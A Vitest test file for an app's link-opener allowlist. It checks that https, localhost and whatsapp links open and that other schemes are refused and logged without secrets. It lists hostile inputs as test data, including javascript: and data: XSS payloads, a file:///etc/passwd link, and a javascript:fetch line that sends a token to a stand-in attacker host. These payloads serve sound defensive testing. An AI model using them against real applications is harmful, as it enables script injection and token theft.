import { describe, expect, it } from 'vitest';
import { captureLogs } from '../core/logging/logger';
import { browserLinkOpener, fakeLinkOpener, isOpenableLink, RefusedLinkError } from './linkOpener';

describe('which links the app hands over', () => {
  it.each([
    ['https://www.example.com/about', true],
    ['HTTPS://Example.com', true],
    ['http://localhost:8787/site/about', true],
    ['http://127.0.0.1/x', true],
    ['whatsapp://send?phone=628111234567&text=Hallo', true],
    ['WhatsApp://send?phone=1', true],
    ['http://www.example.com/', false],
    ['javascript:alert(1)', false],
    [' javascript:parent.location="https://evil.example"', false],
    ['java\tscript:alert(1)', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['file:///etc/passwd', false],
    ['blob:http://localhost/1234', false],
    ['intent://scan/#Intent;scheme=zxing;end', false],
    ['tel:+628111234567', false],
    ['market://details?id=x', false],
    ['/company/demo/dashboard', false],
    ['', false],
  ])('%s -> %s', (url, openable) => {
    expect(isOpenableLink(url)).toBe(openable);
  });

  it('a refused link fails in every form of the opener, logged by its scheme only', async () => {
    const logs = captureLogs();
    const secret = 'javascript:fetch("https://evil.example/?t=SECRET-TOKEN")';
    await expect(browserLinkOpener().open(secret)).rejects.toBeInstanceOf(RefusedLinkError);
    const fake = fakeLinkOpener();
    await expect(fake.open('data:text/html,hi')).rejects.toBeInstanceOf(RefusedLinkError);
    await fake.open('whatsapp://send?phone=1');
    logs.stop();
    expect(fake.opened).toEqual(['whatsapp://send?phone=1']);
    expect(logs.lines.map((l) => `${l.level} ${l.message}`)).toEqual([
      'warn Refused a link to open (javascript)',
      'warn Refused a link to open (data)',
    ]);
    expect(logs.text()).not.toContain('SECRET-TOKEN');
  });
});
